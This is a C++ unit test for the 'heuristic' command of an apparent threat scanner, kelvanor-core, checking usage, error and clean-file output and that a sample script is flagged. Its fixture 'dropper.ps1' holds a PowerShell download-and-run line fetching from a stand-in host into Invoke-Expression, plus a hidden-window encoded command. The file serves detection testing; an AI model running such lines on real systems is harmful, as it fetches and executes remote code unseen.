// "heuristic" as a user runs it.
#include <gtest/gtest.h>

#include "support/test_support.hpp"

namespace {

using kelvanor::testing::after_text_banner;
using kelvanor::testing::cli_options;
using kelvanor::testing::run_cli;
using kelvanor::testing::TempDir;

struct CommandCase {
  std::string name;
  std::vector<std::string> args;
  int exit_code;
  std::string out;  // after the banner
  std::string err_prefix;
};

TEST(HeuristicCommandTest, ReportsVerdictsUsageAndErrors) {
  TempDir dir;
  dir.write("clean.txt", "just some ordinary notes\n");
  // A script with a download-and-run pair and a hidden PowerShell window scores well above the
  // command's threshold of 40.
  dir.write("dropper.ps1",
            "$c = New-Object Net.WebClient\n$c.DownloadString('http://x.test/a') | Invoke-Expression\n"
            "powershell -WindowStyle Hidden -EncodedCommand AAAA\n");
  const std::vector<CommandCase> cases = {
      {"no file", {"heuristic"}, 0, "Usage: kelvanor-core heuristic <file>\n", ""},
      {"missing", {"heuristic", "nope.bin"}, 0, "❌ File not found: nope.bin\n", ""},
      {"clean", {"heuristic", "clean.txt", "ignored"}, 0, "✅ No heuristic threats detected\n", ""},
      {"folder", {"heuristic", "."}, 1, "", "Error: Io(Os { code: 21, kind: IsADirectory"},
  };
  for (const auto& c : cases) {
    auto r = run_cli(c.args, cli_options(dir));
    EXPECT_EQ(r.exit_code, c.exit_code) << c.name << "\n" << r.err;
    EXPECT_EQ(after_text_banner(r.out), c.out) << c.name;
    EXPECT_TRUE(r.err.starts_with(c.err_prefix)) << c.name << "\n" << r.err;
  }

  auto r = run_cli({"heuristic", "dropper.ps1"}, cli_options(dir));
  EXPECT_EQ(r.exit_code, 0);
  EXPECT_EQ(after_text_banner(r.out),
            "⚠️ Heuristic analysis found 1 threat(s):\n  Heuristic.Script.EncodedCommand (severity: High)\n");
}

}  // namespace
